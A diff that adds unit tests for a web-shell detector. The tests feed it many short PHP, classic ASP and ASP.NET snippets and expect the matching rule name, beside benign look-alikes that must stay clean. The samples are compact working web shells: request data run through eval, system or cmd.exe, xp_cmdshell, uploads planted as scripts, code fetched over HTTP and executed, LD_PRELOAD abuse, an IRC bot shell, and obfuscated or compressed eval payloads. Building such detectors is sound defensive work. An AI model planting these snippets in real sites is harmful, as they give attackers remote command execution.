@@ -1,6 +1,8 @@
 // The web-shell detector on small pages written here: per family the shells it must name, beside
 // the ordinary code that looks like them and must stay clean; the chain explain shows; and the
 // verdict whatever the blocks it is fed in.
+#include "Fold.h"
+#include "Inflate.h"
 #include "Rules.h"
 #include "ShellDetector.h"
 
@@ -60,6 +62,16 @@ TEST(ShellDetector, RequestDataReachingCodeOrACommand) {
         {"php", "<?php $h = fopen($_POST['path'], 'w');\nfwrite($h, stripslashes($_POST['text'])); fclose($h);",
          "php.request-to-file"},
         {"php", "<?php move_uploaded_file($_FILES['f']['tmp_name'], $_FILES['f']['name']);", "php.upload-planted"},
+        // The path ends with the visitor's text: the visitor picks the file's type, so can plant a script.
+        {"php", "<?php $f = realpath(dirname(__FILE__) . '/../') . $_POST['z1'];\n$h = fopen($f, 'w');"
+                " fwrite($h, $_POST['z2']);", "php.request-to-file"},
+        {"php", "<?php copy($HTTP_POST_FILES['u']['tmp_name'], $dir . '/' . $HTTP_POST_FILES['u']['name']);",
+         "php.request-to-file"},
+        {"php", "<?php $to = 'files/' . $_FILES['u']['name']; move_uploaded_file($_FILES['u']['tmp_name'], $to);",
+         "php.upload-planted"},
+        {"php", "<?php $n = $_FILES['u']['name'];\n"
+                "move_uploaded_file($_FILES['u']['tmp_name'], realpath($d) . DIRECTORY_SEPARATOR . $n);",
+         "php.upload-planted"},
         {"php", "<?php $to = $_POST['dir'] . '/' . $_FILES['u']['name'];\nmove_uploaded_file($_FILES['u']['tmp_name'], $to);",
          "php.upload-planted"},
         {"php", "<?php move_uploaded_file($userfile, 'img' . '.php');", "php.upload-planted"},
@@ -170,10 +182,209 @@ TEST(ShellDetector, LookAlikesStayClean) {
         {"php", "<?php move_uploaded_file($_FILES['f']['tmp_name'], $dir . '/' . md5($_FILES['f']['name']) . '.jpg');", ""},
         {"php", "<?php $h = fopen('data/' . $_GET['file'], 'r'); echo fread($h, 100); fwrite($log, $_POST['note']);", ""},
         {"php", "<?php $h = fopen('cache/' . $_GET['id'] . '.txt', 'w'); fwrite($h, $_POST['text']);", ""},
+        // The visitor's part of the name is inside it, passed through a function, or set in a string.
+        {"php", "<?php move_uploaded_file($_FILES['f']['tmp_name'], 'cache/blog_' . $_FILES['f']['name']);", ""},
+        {"php", "<?php copy($_FILES['f']['tmp_name'], \"up/{$_FILES['f']['name']}\");", ""},
+        {"php", "<?php $p = $dir . '/' . $_GET['f']; $h = fopen($p . '.log', 'a'); fwrite($h, $_POST['t']);", ""},
+        {"php", "<?php file_put_contents($root . '/' . $_GET['file'], fetch($_GET['url']));", ""},
         {"asp", "<% Set fso = Server.CreateObject(\"Scripting.FileSystemObject\")\n"
                 "Set f = fso.CreateTextFile(Server.MapPath(\"logs/\") & Request(\"name\") & \".txt\") %>", ""},
         {"asp", "<% Response.Write(\"<script>eval(x)</script>\") %>", ""},
         {"jsp", "<% Runtime.getRuntime().exec(request.getParameter(\"c\")); %>", ""},
+    });
+}
+
+// What classic ASP and ASP.NET pages hide behind a session, a later function, a stream, a stylesheet,
+// a database command, reflection or the page's code page; beside ordinary pages that do the same
+// things with their own data.
+TEST(ShellDetector, AspPagesFollowedThroughTheirOwnMachinery) {
+    ExpectCases({
+        // Code kept in the Session and run from there.
+        {"asp", "<%\nIf Session(\"c\") = \"\" Then Session(\"c\") = mk(p)\nc = Session(\"c\")\nExecute c\n%>",
+         "asp.stored-to-execute"},
+        {"asp", "<% ExecuteGlobal(Application(\"code\")) %>", "asp.stored-to-execute"},
+        // A decoding function read after the Execute that runs what it returns.
+        {"asp", "<%Execute(Dc(\"%119%136\")):Function Dc(s):s=Split(s,\"%\"):For i=1 To UBound(s):Dc=Dc&Chr(s(i)-18):"
+                "Next:End Function%>", "asp.decoded-to-execute"},
+        {"php", "<?php eval(dc('x')); function dc($s) { $o = ''; foreach (str_split($s) as $c) $o .= chr(ord($c) - 1); "
+                "return $o; }", "php.decoded-to-eval"},
+        // A VB function's result follows what it was set to: text fetched over HTTP.
+        {"asp", "<%\nFunction Fetch(u)\nSet h = CreateObject(\"MSXML2.ServerXMLHTTP\")\nh.open \"GET\", u, False\nh.send\n"
+                "Fetch = Conv(h.responseBody)\nEnd Function\nFunction Conv(b)\nConv = b\nEnd Function\n"
+                "code = Fetch(\"http://x/y.txt\")\nExecute code\n%>", "asp.request-to-execute"},
+        // A download saved as a page.
+        {"asp", "<%\nSet x = CreateObject(\"Microsoft.XMLHTTP\")\nx.Open \"GET\", \"http://h/1.txt\", False\nx.Send()\n"
+                "Set s = CreateObject(\"ADODB.Stream\")\ns.Type = 1\ns.Open()\ns.Write(x.responseBody)\n"
+                "s.SaveToFile Server.MapPath(\"t.asp\"), 2\n%>", "asp.download-planted"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% new System.Net.WebClient().DownloadFile(u, Server.MapPath(\"a.aspx\")); %>",
+         "aspx.download-planted"},
+        // A stream saved where the request says (the path is the first argument, the mode the second).
+        {"asp", "<% Set s = CreateObject(\"ADODB.Stream\")\ns.Open\ns.SaveToFile Server.MapPath(Request(\"p\")), 2 %>",
+         "asp.request-to-file"},
+        {"asp", "<%@ codepage=65000%>\n<%e+x-v+x-a+x-l(+x-r+x-e+x-q+x-u+x-e+x-s+x-t+x-(+x-+ACI-c+ACI)+x-)%>", "asp.utf7-page"},
+        {"asp", "<%\nx = \"<xsl:stylesheet xmlns:msxsl=\"\"urn:schemas-microsoft-com:xslt\"\"><msxsl:script language=\"\"JScript\"\" "
+                "implements-prefix=\"\"u\"\">function r(c){return new ActiveXObject('WScript.Shell').Exec(c).StdOut.ReadAll();}"
+                "</msxsl:script></xsl:stylesheet>\"\nd.loadxml(x)\n%>", "asp.xslt-script"},
+        {"asp", "<%@LANGUAGE=\"javascript\"%><%_()(_(1));function _(a){if(a){return Request('_')+''}else{return eval\n}}%>",
+         "asp.eval-alias"},
+        {"aspx", "<%@ Page Language=\"Jscript\" %><% var x = Request.Item[\"z\"]; var f = this[\"ev\" + \"al\"]; f(x); %>",
+         "asp.eval-alias"},
+        {"aspx", "<%@ Page Language=\"Jscript\" %><% var f = new Function(Request.Form(\"c\")); f(); %>",
+         "aspx.request-to-eval"},
+        {"asp", "<%\nClass Sh\nPublic Sub X(c)\nSet o = Server.CreateObject(\"WScript.Shell\")\no.Run c, 0\nEnd Sub\nEnd Class\n"
+                "Set k = New Sh\nk.X Request.Form(\"c\")\n%>", "asp.request-to-shell"},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Go() {\n"
+                 "CompilerResults r = new CSharpCodeProvider().CompileAssemblyFromSource(new CompilerParameters(), txtCode.Text);\n"
+                 "}</script>", "aspx.request-to-assembly"},
+        {"aspx", "<%@ Page Language=\"VB\" %><script runat=\"server\">Sub Go()\n"
+                 "Dim r = Microsoft.JScript.Eval.JScriptEvaluate(Request(\"c\"), VsaEngine.CreateEngine())\nEnd Sub</script>",
+         "aspx.request-to-eval"},
+        {"aspx", "<%@ Page Language=\"VB\" %><script runat=\"server\">Sub Go()\nShell(\"cmd.exe /c \" & Request(\"c\"))\n"
+                 "End Sub</script>", "aspx.request-to-process"},
+        {"aspx", "<% set ms = server.CreateObject(\"MSScriptControl.ScriptControl\")\n"
+                 "ms.ExecuteStatement(\"ev\"&\"al(request(\"\"z\"\"))\") %>", "asp.decoded-to-execute"},
+        {"ashx", "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\nclass H { void P(HttpContext c) { string x = c.Request[\"x\"];\n"
+                 "Process p = new Process(); p.StartInfo.FileName = \"cmd.exe\"; p.Start();\n"
+                 "p.StandardInput.WriteLine(x); } }", "aspx.request-to-process"},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Go() {\n"
+                 "SqlCommand c = new SqlCommand(txtSql.Text, conn); c.ExecuteReader(); }</script>", "aspx.request-to-sql"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var c = new OleDbCommand(); c.CommandText = \"exec master..xp_cmdshell '\" + "
+                 "Request[\"c\"] + \"'\"; %>", "aspx.request-to-sql"},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Save() {\n"
+                 "var w = new System.IO.StreamWriter(this.txtPath.Text, true); w.Write(this.txtBody.Text); w.Close(); }</script>",
+         "aspx.request-to-file"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% byte[] d = Convert.FromBase64String(Request[\"p\"]);\n"
+                 "object a = typeof(System.Reflection.Assembly).GetMethod(\"Load\", new Type[] { typeof(byte[]) })"
+                 ".Invoke(null, new object[] { d }); %>", "aspx.request-to-assembly"},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Save() {\n"
+                 "System.IO.FileInfo f = new System.IO.FileInfo(T1.Text); System.IO.StreamWriter w = f.CreateText();\n"
+                 "w.Write(T2.Text); }</script>", "aspx.request-to-file"},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Up() { HttpPostedFile f = Request.Files[0];\n"
+                 "FileInfo me = new FileInfo(Request.PhysicalPath);\n"
+                 "using (FileStream s = new FileStream(Path.Combine(me.DirectoryName, Path.GetFileName(f.FileName)), "
+                 "FileMode.Create)) { s.Write(b, 0, b.Length); } }</script>", "aspx.upload-planted"},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Up() { HttpPostedFile f = Request.Files[0];\n"
+                 "f.SaveAs(Path.Combine(Server.MapPath(\"~/uploads\"), Path.GetFileName(f.FileName))); }</script>", ""},
+        // C# in a page named .asp is ASP.NET.
+        {"asp", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Save() {\n"
+                "var w = new StreamWriter(this.txtPath.Text, true); w.Write(this.txtBody.Text); }</script>",
+         "aspx.request-to-file"},
+        // What an If block assigns may not happen: the request's value stays possible.
+        {"asp", "<%\nf = Request(\"file\")\nIf f = \"\" Then\n  f = \"c:\\\"\nEnd If\n"
+                "Set o = CreateObject(\"Scripting.FileSystemObject\")\no.CreateTextFile(f)\n%>", "asp.request-to-file"},
+        // Look-alikes.
+        {"asp", "<%\nf = Request(\"file\")\nf = \"c:\\log.txt\"\n"
+                "Set o = CreateObject(\"Scripting.FileSystemObject\")\no.CreateTextFile(f)\n%>", ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var f = new FileInfo(Request[\"p\"]); Response.Write(f.Length); %>", ""},
+        {"asp", "<% Session(\"user\") = Request(\"u\")\nResponse.Write Session(\"user\") %>", ""},
+        {"asp", "<% Execute(Build(\"x\")) : Function Build(s) : Build = \"Call \" & s : End Function %>", ""},
+        {"asp", "<% Set s = CreateObject(\"ADODB.Stream\")\ns.Write(Request.BinaryRead(Request.TotalBytes))\n"
+                "s.SaveToFile Server.MapPath(\"upload/\") & \"\\a.jpg\", 2 %>", ""},
+        {"asp", "<%@ Language=VBScript CodePage=65001 %><% Response.Write \"hi\" %>", ""},
+        {"asp", "<% x = \"<xsl:stylesheet><xsl:template match=\"\"/\"\"><b>cmd.exe</b></xsl:template></xsl:stylesheet>\" %>", ""},
+        {"asp", "<script runat=server language=jscript>var o = {eval: 1}; Response.Write(o.eval);</script>", ""},
+        {"asp", "<script runat=server language=jscript>var o = {}; o[\"name\"] = 1; var f = new Function(\"return 1\");</script>",
+         ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Find() {\n"
+                 "var c = new SqlCommand(\"select * from t where name = @n\", conn);\n"
+                 "c.Parameters.AddWithValue(\"@n\", txtName.Text); c.ExecuteReader();\n"
+                 "var d = new SqlCommand(\"select * from t where id = \" + Request[\"id\"], conn); }</script>", ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Log() {\n"
+                 "var w = new StreamWriter(Server.MapPath(\"~/logs/\") + txtName.Text + \".log\"); w.Write(txtBody.Text); }</script>",
+         ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var m = typeof(Helper).GetMethod(\"Load\"); m.Invoke(null, new object[] { 1 }); %>",
+         ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var r = new CSharpCodeProvider().CompileAssemblyFromSource(new CompilerParameters(),\n"
+                 "File.ReadAllText(Server.MapPath(\"~/App_Code/x.cs\"))); %>", ""},
+    });
+}
+
+// PHP sinks reached through what the analysis used to lose: a value appended to after extract(), a
+// variable cleared after use, a counter, a class's property, a replacement run as code, a fetched
+// page, an environment; beside the ordinary code that does the same with its own values.
+TEST(ShellDetector, PhpValuesFollowedToTheirSink) {
+    ExpectCases({
+        {"php", "<?php extract($_POST);\nif ($command == 'ls') $command .= ' -F';\nsystem($command);", "php.request-to-exec"},
+        {"php", "<?php if (!empty($cmd)) { unset($cmd); }\nsystem($cmd . ' 2>&1');", "php.register-globals-to-sink"},
+        {"php", "<?php echo '<pre>'; passthru($cmd);\n$cmd = '';", "php.register-globals-to-sink"},
+        {"php", "<?php for ($o = 0, $e = 'abc', $d = ''; $o < 3; $o++) { $d .= chr(ord($e[$o]) - 1); }\neval($d);",
+         "php.decoded-to-eval"},
+        {"php", "<?php class K { public $x; function f() { $this->x = $_GET['n']; } }\n$k = new K(); $k->f(); $a = $k->x;\n"
+                "preg_replace('/k/e', $a, 'k');", "php.request-to-eval"},
+        {"php", "<?php preg_replace('/0/e', urldecode('%65%76%61%6C%28base64_decode%28%27cGhwaW5mbygpOw%3D%3D%27%29%29%3B'), 0);",
+         "php.decoded-to-eval"},
+        {"php", "<?php class B { function ex($c) { return shell_exec($c); } function go() { echo $this->ex($_POST['c']); } }",
+         "php.request-to-exec"},
+        {"php", "<?php $b = file_get_contents('http://example.com/1.txt'); eval($b);", "php.remote-code"},
+        {"php", "<?php putenv('LD_PRELOAD=/tmp/x.so'); mail('a', 'b', 'c');", "php.ld-preload"},
+        {"php", "<?php $env = array('LD_PRELOAD' => '/tmp/x.so'); proc_open('id', array(), $p, '/tmp', $env);", "php.ld-preload"},
+        {"php", "<?php if (!$cmd) { $cmd = 'ls /'; }\nsystem(\"$cmd 2>&1\");\n"
+                "class T { function t($cmd = '/bin/ls') { if (@include($cmd)) echo 1; } }", "php.register-globals-to-sink"},
+        {"php", "<?php class E { var $v = ''; function __destruct() { eval($this->v); } }\nunserialize($_GET['o']);",
+         "php.request-to-eval"},
+        {"php", "<?php class Bot { function ex($c) { return shell_exec($c); }\n"
+                "function run() { $this->s = fsockopen('irc.example', 6667); while ($m = fgets($this->s)) {\n"
+                "$c = substr($m, 5); fputs($this->s, $this->ex($c)); } } }", "php.socket-shell"},
+        {"php", "<?php $a = substr_replace('asxxx', 'sert', 2); $a($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $p = array('a' => 's'); $n = $p['a'] . $p['a'] . $k[2]; $f = $q['x'] . $n . 'rt';\n"
+                "$f(base64_decode($_POST['c']));", "php.runtime-sink-name"},
+        {"php", "<?php function run($a) { $a($_POST['x']); }\nrun('assert');", "php.callback-sink"},
+        {"php", "<?php run('system'); function run($a) { $a($_GET['c']); }", "php.callback-sink"},
+        {"php", "<?php $s = ''; foreach (array($_GET['id']) as $v) { $s .= $v; } ob_start($s);", "php.request-function-name"},
+        {"php", "<?php class A { static $f = 'assert'; } $g = A::$f; $g($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php list($a, $b) = array($_POST['a'], 'x'); system($a);", "php.request-to-exec"},
+        {"php", "<?php $c = $_POST['c']; $f = function ($x) { return system($x); }; echo $f($c);", "php.request-to-exec"},
+        {"php", "<?php $arr = array('system', 'x'); $arr[0]($_GET['c']);", "php.runtime-sink-name"},
+        {"php", "<?php $fc = array('73797374656d'); for ($i = 0; $i < 1; $i++) $fc[$i] = hex2bin($fc[$i]);\n"
+                "$fc[0]($_GET['c']);", "php.runtime-sink-name"},
+        // Look-alikes.
+        {"php", "<?php $f = function ($t) { return strtoupper($t); }; echo $f($_GET['x']);\n"
+                "list($a, $b) = explode(',', $_GET['p']); echo htmlspecialchars($a); $m = array('a', 'b'); echo $m[0];", ""},
+        {"php", "<?php $h = 'on_' . $action; $h($_POST);", ""},
+        {"php", "<?php function run($a, $b) { $a($b); } run('strtoupper', $_GET['x']);", ""},
+        {"php", "<?php foreach (array($_GET['id']) as $v) { echo intval($v); }", ""},
+        {"php", "<?php if (!$page) { $page = 'home'; } include 'pages/' . $page . '.php';", ""},
+        {"php", "<?php if (!isset($lang)) $lang = 'en'; echo $lang;", ""},
+        {"php", "<?php class C { function __destruct() { fclose($this->h); } } $o = unserialize($_COOKIE['prefs']);", ""},
+        {"php", "<?php class E { function __toString() { return eval($this->code); } } $x = new E();", ""},
+        {"php", "<?php $out = ''; for ($i = 0; $i < 26; $i++) { $out .= chr(65 + $i); } echo $out;", ""},
+        {"php", "<?php $cmd = ''; if ($x) { $cmd .= 'convert'; } exec($cmd);", ""},
+        {"php", "<?php $sql = ''; foreach ($ids as $id) { $sql .= intval($id) . ','; } $db->query($sql);", ""},
+        {"php", "<?php $page = file_get_contents('http://example.com/feed.xml'); echo htmlspecialchars($page);", ""},
+        {"php", "<?php class V { function get() { return $this->name; } } $o = new V(); system($o->path);", ""},
+        {"php", "<?php putenv('LANG=C'); exec('locale', $out);", ""},
+    });
+}
+
+// DEFLATE of known text: stored, fixed and dynamic blocks, the zlib and gzip wrappers, and the ways
+// data can be broken or too big.
+TEST(ShellDetector, InflateOpensWhatGzinflateWould) {
+    using detector::Base64Decode;
+    EXPECT_EQ(detector::Inflate(Base64Decode("AQ0A8v9oZWxsbywgc3RvcmVk"), 1024), "hello, stored");
+    EXPECT_EQ(detector::Inflate(Base64Decode("K8goyMxLy9fQtC6AswA="), 1024), "phpinfo();phpinfo();");
+    const std::string dynamic = Base64Decode(
+        "dVXBTsMwDL37K3zgYB8RiEs+AiS4TxsrCGkwaa2Q4etpY9eus3BZG9d5fn5+yQ77cXi43x2H1/NxANyP43CZCIrA+DNOwycM3/tTudk9"
+        "PT6/4GGbnBbvvx9fb6f9NBTEwqIwKcNiyJ66IMs4XXaX83R7p+U0yYO1uhb3WIQKOFageh53YlCsQa22QGmgJK4KL+z7RCOMDITAkLJJghK"
+        "IF1VgX877TFIPSRYIFMLaran6W6ToCzVqsdaI8sGYo8O57la7kGXupTfYgFvetkQAl0hKZutbH03PSzYRaZS5IAsIGpaTMhIc0vlLZypWcGV"
+        "OlaN3DXXNABLSiFAhoTCLbg3LVpFqZiVs0zfTAxj/9eHFKA+sUT5pfmWLnu5xFvRrNpnuk41KaTJE2U3FwexIqYH+8R6UTsnGbEsfmXBIAdu"
+        "uIiyNFECWuA6x6Xgek31h4DrIzkVSLyRAxr5Lls8x2qDiMXdOblZlTIdv3XuFnzwXwPlgwJpZmonZRdhRvPoPsbZulwUlv0Q/yV70/8WsKLi"
+        "t3B9y4+I4PvNfAaeGO8TtqBj1Qold2hy44Sq75dLkjDf+AQ==");
+    const std::optional<std::string> out = detector::Inflate(dynamic, 1 << 16);
+    ASSERT_TRUE(out);
+    EXPECT_EQ(out->size(), 1696u);
+    EXPECT_EQ(out->rfind("base64_decode\n assert(\n;x\nsystem\neval;$_", 0), 0u);
+    EXPECT_FALSE(detector::Inflate(dynamic, 1000)) << "more than the limit";
+    EXPECT_FALSE(detector::Inflate(dynamic.substr(0, dynamic.size() / 2), 1 << 16)) << "cut short";
+    EXPECT_FALSE(detector::Inflate("", 1024));
+    EXPECT_FALSE(detector::Inflate("\x07", 1024)) << "block type 3";
+    EXPECT_FALSE(detector::Inflate(Base64Decode("AQ0A8v9oZWxs"), 1024)) << "stored block longer than the data";
+    EXPECT_EQ(detector::InflateZlib(Base64Decode("eNorriwuSc0FAAl0AqY="), 64), "system");
+    EXPECT_EQ(detector::InflateGzip(Base64Decode("H4sIAAAAAAACAyuuLC5JzQUAixFNyQYAAAA="), 64), "system");
+    EXPECT_FALSE(detector::InflateZlib(Base64Decode("K8goyMxLy9fQtC6AswA="), 64)) << "no zlib header";
+    ExpectCases({
+        {"php", "<?php eval(gzinflate(base64_decode('K64sLknN1VCJd3cNiVZKVorVtAYA')));", "php.request-to-exec"},
+        {"php", "<?php $z = gzuncompress(base64_decode('eJxLTEpOSU1Lz8jMys7JzcsvKCwqLiktK6+orEosLk4tKkmkUB4AtyMpFA=='));\n"
+                "$f = $z[26] . $z[27] . $z[28] . $z[29] . $z[30] . $z[31]; $f($x);", "php.runtime-sink-name"},
     });
 }
 
